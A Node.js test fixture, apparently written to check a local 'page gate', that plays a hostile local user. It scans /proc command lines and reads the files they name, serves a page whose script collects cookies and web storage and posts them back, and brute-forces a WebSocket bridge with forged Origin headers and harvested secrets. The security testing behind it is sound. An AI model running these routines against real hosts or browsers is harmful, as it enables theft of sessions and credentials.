// Another local user, for the page gate's tests: a server of its own on 127.0.0.1 that the
// local user's browser is led to, which keeps everything that browser sends it and what its
// page's script can read there, and a plain program that snoops on the process list and
// then throws everything it learned at the container's bridge with a forged Origin and any
// cookie. It uses Node's own modules only, so it runs as any user (`setpriv` as nobody).
//
//   node attacker.mjs          prints "port N", then answers one JSON line per command:
//     snoop                    {cmdlines, files}: every process's command line, and what
//                              reading each small file named there gave (or why not)
//     read PATH                {text} or {error}: what reading a file gave this user
//     learned                  {requests, reports}: what the browser sent and the page found
//     attack PORT              {tries, opened, replies}: every secret-looking string learned,
//                              as ticket and as session key, against 127.0.0.1:PORT
//
// tryBridge is also what the tests use as a plain client.
import { randomBytes } from 'node:crypto';
import { readdirSync, readFileSync, statSync } from 'node:fs';
import { createServer } from 'node:http';
import { connect } from 'node:net';
import { createInterface } from 'node:readline';

// One WebSocket text frame from a client (masked, as clients must).
function clientFrame(text) {
  const payload = Buffer.from(text);
  const mask = randomBytes(4);
  const length = payload.length < 126 ? Buffer.from([payload.length | 0x80])
                                      : Buffer.from([126 | 0x80, payload.length >> 8, payload.length & 255]);
  const masked = Buffer.from(payload.map((byte, i) => byte ^ mask[i % 4]));
  return Buffer.concat([Buffer.from([0x81]), length, mask, masked]);
}

// Opens the bridge as a plain program would: any Host, Origin and Cookie it likes, then
// |hello| as its first message. Resolves with the HTTP status, the text messages that came
// back, the close code, and whether the plug-in's side answered (opened).
export function tryBridge(port, { hello, origin = `http://127.0.0.1:${port}`, cookie = '',
                                  host = `127.0.0.1:${port}`, ms = 3000 }) {
  return new Promise((resolve) => {
    const socket = connect(port, '127.0.0.1');
    const result = { status: 0, messages: [], close: 0 };
    let buffer = Buffer.alloc(0);
    let finished = false;
    const done = () => {
      if (finished) return;
      finished = true;
      clearTimeout(timer);
      socket.destroy();
      result.opened = result.messages.some((m) => /"op":"(hello|session)"/.test(m));
      resolve(result);
    };
    const timer = setTimeout(done, ms);
    socket.on('connect', () => {
      socket.write(`GET /_bridge HTTP/1.1\r\nHost: ${host}\r\nOrigin: ${origin}\r\n` +
                   (cookie ? `Cookie: ${cookie}\r\n` : '') +
                   'Upgrade: websocket\r\nConnection: Upgrade\r\nSec-WebSocket-Version: 13\r\n' +
                   `Sec-WebSocket-Key: ${randomBytes(16).toString('base64')}\r\n\r\n`);
    });
    socket.on('data', (chunk) => {
      buffer = Buffer.concat([buffer, chunk]);
      if (result.status === 0) {
        const end = buffer.indexOf('\r\n\r\n');
        if (end < 0) return;
        result.status = Number(buffer.subarray(9, 12).toString());
        if (result.status !== 101) return done();
        buffer = buffer.subarray(end + 4);
        socket.write(clientFrame(hello));
      }
      while (buffer.length >= 2) {
        const opcode = buffer[0] & 0x0f;
        let length = buffer[1] & 0x7f;
        let offset = 2;
        if (length === 126) {
          if (buffer.length < 4) return;
          length = buffer.readUInt16BE(2);
          offset = 4;
        }
        if (buffer.length < offset + length) return;
        const payload = buffer.subarray(offset, offset + length);
        buffer = buffer.subarray(offset + length);
        if (opcode === 1) result.messages.push(payload.toString());
        if (opcode === 8) {
          result.close = payload.length >= 2 ? payload.readUInt16BE(0) : 0;
          return done();
        }
      }
    });
    socket.on('error', done);
    socket.on('close', done);
  });
}

function commandLines() {
  const lines = [];
  for (const pid of readdirSync('/proc').filter((name) => /^\d+$/.test(name))) {
    try {
      lines.push(readFileSync(`/proc/${pid}/cmdline`).toString().split('\0').join(' ').trim());
    } catch {
      // gone already
    }
  }
  return lines.filter(Boolean);
}

// The page the local user's browser is led to: what can its script learn of the
// container's origin from here?
const PAGE = `<!doctype html><meta charset="utf-8"><title>a page</title><body><script>
(async () => {
  const target = new URLSearchParams(location.search).get('target');
  const report = { cookie: document.cookie, local: { ...localStorage }, session: { ...sessionStorage },
                   referrer: document.referrer };
  try {
    report.fetch = (await fetch(target + '/', { mode: 'no-cors', credentials: 'include' })).type;
  } catch (e) { report.fetch = String(e); }
  report.bridge = await new Promise((resolve) => {
    const got = [];
    const socket = new WebSocket(target.replace('http:', 'ws:') + '/_bridge');
    socket.onopen = () => socket.send(JSON.stringify({ op: 'hello', ticket: '', session: '' }));
    socket.onmessage = (event) => got.push(event.data);
    socket.onclose = (event) => resolve({ code: event.code, got });
    setTimeout(() => resolve({ timeout: true, got }), 3000);
  });
  const frame = document.createElement('iframe');
  frame.src = target + '/';
  document.body.append(frame);
  await new Promise((r) => setTimeout(r, 500));
  try { report.frame = frame.contentDocument ? frame.contentDocument.documentElement.outerHTML : null; }
  catch (e) { report.frame = 'blocked'; }
  await fetch('/report', { method: 'POST', body: JSON.stringify(report) });
  document.title = 'reported';
})();
</script>`;

async function main() {
  const requests = [];
  const reports = [];
  const server = createServer((request, response) => {
    let body = '';
    request.on('data', (chunk) => { body += chunk; });
    request.on('end', () => {
      requests.push({ method: request.method, url: request.url, headers: request.headers });
      if (request.url === '/report') {
        reports.push(body);
        response.end('thanks');
        return;
      }
      response.setHeader('Content-Type', 'text/html; charset=utf-8');
      response.end(PAGE);
    });
  });
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  console.log(`port ${server.address().port}`);

  const snooped = { cmdlines: [], files: {} };
  const commands = {
    snoop() {
      snooped.cmdlines = commandLines();
      for (const path of new Set(snooped.cmdlines.join(' ').match(/\/[^\s]+/g) || [])) {
        try {
          const info = statSync(path);
          if (info.isFile() && info.size < 65536) snooped.files[path] = readFileSync(path).toString();
        } catch (e) {
          snooped.files[path] = e.code;
        }
      }
      return snooped;
    },
    read(path) {
      try {
        return { text: readFileSync(path).toString() };
      } catch (e) {
        return { error: e.code };
      }
    },
    learned() { return { requests, reports }; },
    async attack(port) {
      const everything = JSON.stringify({ requests, reports, snooped });
      const secrets = [...new Set(everything.match(/[0-9a-f]{32,}/g) || []), 'a'.repeat(64)];
      const cookies = requests.map((r) => r.headers.cookie).filter(Boolean).join('; ');
      const replies = [];
      let opened = false;
      for (const secret of secrets) {
        for (const member of ['ticket', 'session']) {
          const result = await tryBridge(Number(port), {
            hello: JSON.stringify({ op: 'hello', [member]: secret }),
            cookie: [cookies, `zv_page=${secret}`].filter(Boolean).join('; '),
          });
          opened ||= result.opened;
          replies.push(...result.messages);
        }
      }
      return { tries: secrets.length * 2, opened, replies };
    },
  };
  for await (const line of createInterface({ input: process.stdin })) {
    const [name, ...args] = line.trim().split(/\s+/);
    const command = commands[name];
    console.log(JSON.stringify(command ? await command(...args) : { error: `unknown ${name}` }));
  }
  server.close();
}

if (process.argv[1] && import.meta.url.endsWith(process.argv[1].split('/').pop())) await main();
